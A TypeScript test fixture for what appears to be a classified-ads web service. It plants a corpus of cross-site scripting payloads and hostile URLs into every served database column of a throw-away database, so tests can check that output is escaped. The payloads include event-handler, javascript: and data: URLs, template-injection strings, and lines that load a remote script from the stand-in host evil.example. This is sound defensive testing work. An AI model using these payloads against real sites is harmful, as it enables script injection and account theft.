// Hostile text for the outside-input tests: well-known cross-site scripting payloads, and the
// step that writes them into every text the service serves on a throw-away database. Every
// payload that ran would set the page flag `__hostile` (or call a function that does not
// exist, which is an uncaught error); markup that reached the page and was only stopped by the
// Content-Security-Policy shows as a policy violation.

import type { Db } from '../../service/src/db/connection';

/** The flag any executed payload sets on the page's window. */
export const HOSTILE_FLAG = '__hostile';
const RUN = `window.${HOSTILE_FLAG}=1`;

/** Markup and text payloads: put into a text field, each must come out as text. */
export const TEXT_PAYLOADS: readonly string[] = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=//evil.example/x.js></SCRIPT>`,
  `<img src=x onerror="${RUN}">`,
  `<img src="x" onerror=${RUN}//`,
  `<IMG SRC=x OnErRoR=${RUN}>`,
  `<svg onload="${RUN}">`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><animate onbegin="${RUN}" attributeName=x dur=1s>`,
  `<svg><a xlink:href="javascript:${RUN}"><text x=20 y=20>اضغط</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
  `<math href="javascript:${RUN}">اضغط</math>`,
  `<body onload="${RUN}">`,
  `<iframe src="javascript:${RUN}"></iframe>`,
  `<iframe srcdoc="<script>parent.${HOSTILE_FLAG}=1</script>"></iframe>`,
  `<object data="data:text/html,<script>${RUN}</script>"></object>`,
  `<embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">`,
  `<a href="javascript:${RUN}">رابط</a>`,
  `<a href="JaVaScRiPt:${RUN}">رابط</a>`,
  `<a href="&#106;avascript:${RUN}">رابط</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">رابط</a>`,
  `<a href="vbscript:msgbox(1)">رابط</a>`,
  `<details open ontoggle="${RUN}">`,
  `<input autofocus onfocus="${RUN}">`,
  `<video><source onerror="${RUN}"></video>`,
  `<audio src=x onerror="${RUN}">`,
  `<marquee onstart="${RUN}">`,
  `<div style="background:url(javascript:${RUN})">`,
  `<form action="javascript:${RUN}"><button>أرسل</button></form>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
  `<base href="javascript:${RUN}//">`,
  `<link rel=import href="data:text/html,<script>${RUN}</script>">`,
  `"><script>${RUN}</script>`,
  `'><img src=x onerror=${RUN}>`,
  `</textarea><script>${RUN}</script>`,
  `</title><script>${RUN}</script>`,
  `<<script>${RUN};//<</script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `<img """><script>${RUN}</script>">`,
  `<!--<img src="--><img src=x onerror=${RUN}//">`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<style>@import 'javascript:${RUN}';</style>`,
  `{{constructor.constructor('${RUN}')()}}`,
  `{{#with "s" as |s|}}{{s.constructor.constructor "${RUN}"}}{{/with}}`,
  `{{{raw}}}{{> partial}}{{lookup this "constructor"}}`,
  `\${${RUN}}`,
  `<%= ${RUN} %>`,
  `\u202Egnp.exe\u202C \u202Bنص\u202C \u2066معزول\u2069`,
  `\u202E<img src=x onerror=${RUN}>`,
  `javascript:${RUN}`,
  `%3Cscript%3E${RUN}%3C%2Fscript%3E`,
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
];

/** Addresses: put where the service serves an address, none may become a live link. */
export const ADDRESS_PAYLOADS: readonly string[] = [
  `javascript:${RUN}`,
  `JAVASCRIPT:${RUN}`,
  ` javascript:${RUN}`,
  `java\tscript:${RUN}`,
  `javascript&colon;${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==`,
  `vbscript:msgbox(1)`,
  `"><img src=x onerror=${RUN}>`,
  `//evil.example/"onmouseover="${RUN}`,
  `/\\evil.example/x`,
  `//evil.example/x`,
  `https://evil.example/"><script>${RUN}</script>`,
];

export const PAYLOAD_COUNT = TEXT_PAYLOADS.length + ADDRESS_PAYLOADS.length;

/** The mark a text field's payload carries, so that a rich text's remains can be found. */
export const marker = (n: number) => `«ح${String(n).padStart(2, '0')}»`;

/** The hostile value of the n-th row of a text column: its mark, then a payload. */
export function hostileText(n: number): string {
  return `${marker(n)} ${TEXT_PAYLOADS[n % TEXT_PAYLOADS.length]}`;
}

export function hostilePicture(n: number): string {
  return `x${TEXT_PAYLOADS[n % TEXT_PAYLOADS.length].replace(/[/\\]/g, '')}.jpg`;
}

export function hostileAddress(n: number): string {
  return ADDRESS_PAYLOADS[n % ADDRESS_PAYLOADS.length];
}

/** Every served text column (table, columns) and every served address column. */
const TEXT_COLUMNS: [table: string, columns: string[]][] = [
  ['ads', ['title', 'text', 'alhayi', 'delivery_term']],
  ['comments', ['comment']],
  ['members', ['name', 'mtgr_name', 'mtgr_note', 'city', 'address', 'alhayi']],
  ['messages', ['title', 'message']],
  ['notifications', ['type_name', 'text']],
  ['pages', ['title', 'text']],
  ['banks', ['name', 'det']],
  ['categories', ['name']],
  ['brands', ['name']],
  ['types', ['name']],
  ['areas', ['name']],
  ['site_contacts', ['type_name', 'value']],
  ['social_links', ['type_name']],
  ['member_contacts', ['type_name', 'value']],
  ['ad_elements', ['value']],
  ['extra_fields', ['name']],
  ['extra_field_options', ['name']],
  ['durations', ['name']],
  ['services', ['name']],
];
const ADDRESS_COLUMNS: [table: string, columns: string[]][] = [
  ['notifications', ['href']],
  ['social_links', ['url']],
  ['site_contacts', ['href']],
  ['banners', ['url']],
  ['member_contacts', ['href']],
  ['members', ['public_mail']],
];
/**
 * Picture names: a hostile name that names no file, so the picture falls back or breaks. A
 * picture is a file name of the upload folder, never a path: no `/` or `\` in it.
 */
const PICTURE_COLUMNS: [table: string, columns: string[]][] = [
  ['ad_images', ['file']],
  ['members', ['image', 'mtgr_logo', 'mtgr_cover']],
  ['pages', ['image']],
  ['banks', ['logo']],
  ['banners', ['image']],
];
const SETTINGS_TEXTS = ['terms', 'commission_content'];

export interface Planted {
  /** Values written. */
  values: number;
  /** Distinct columns (and settings) that received them. */
  fields: number;
}

/** Every column the corpus writes into, as `table.column`, with the settings as `app_settings.<key>`. */
export const HOSTILE_FIELDS: readonly string[] = [
  ...[...TEXT_COLUMNS, ...ADDRESS_COLUMNS, ...PICTURE_COLUMNS].flatMap(([table, columns]) => columns.map((c) => `${table}.${c}`)),
  ...SETTINGS_TEXTS.map((key) => `app_settings.${key}`),
];

/** The columns that name a row of each table: `id`, but for the tables keyed otherwise. */
const ROW_KEYS: Record<string, string[]> = { ad_elements: ['ad_id', 'field_id'] };

/** Rewrites every served text of the database with the corpus (SQLite or PostgreSQL alike). */
export async function plantHostileCorpus(db: Db): Promise<Planted> {
  let written = 0;
  let n = 0;
  const rewrite = async (tx: Db, table: string, columns: string[], value: (n: number) => string) => {
    const keys = ROW_KEYS[table] ?? ['id'];
    const rows = await tx.prepare(`SELECT ${keys.join(', ')} FROM ${table} ORDER BY ${keys.join(', ')}`).all<Record<string, unknown>>();
    for (const column of columns) {
      const update = tx.prepare(`UPDATE ${table} SET ${column} = ? WHERE ${keys.map((k) => `${k} = ?`).join(' AND ')}`);
      for (const row of rows) {
        await update.run(value(n++), ...keys.map((k) => row[k]));
        written++;
      }
    }
  };
  await db.transaction(async (tx) => {
    for (const [table, columns] of TEXT_COLUMNS) await rewrite(tx, table, columns, hostileText);
    for (const [table, columns] of ADDRESS_COLUMNS) await rewrite(tx, table, columns, hostileAddress);
    for (const [table, columns] of PICTURE_COLUMNS) await rewrite(tx, table, columns, hostilePicture);
    const setting = tx.prepare('INSERT INTO app_settings (key, value) VALUES (?, ?) ON CONFLICT (key) DO UPDATE SET value = excluded.value');
    for (const key of SETTINGS_TEXTS) {
      await setting.run(key, hostileText(n++));
      written++;
    }
  });
  return { values: written, fields: HOSTILE_FIELDS.length };
}
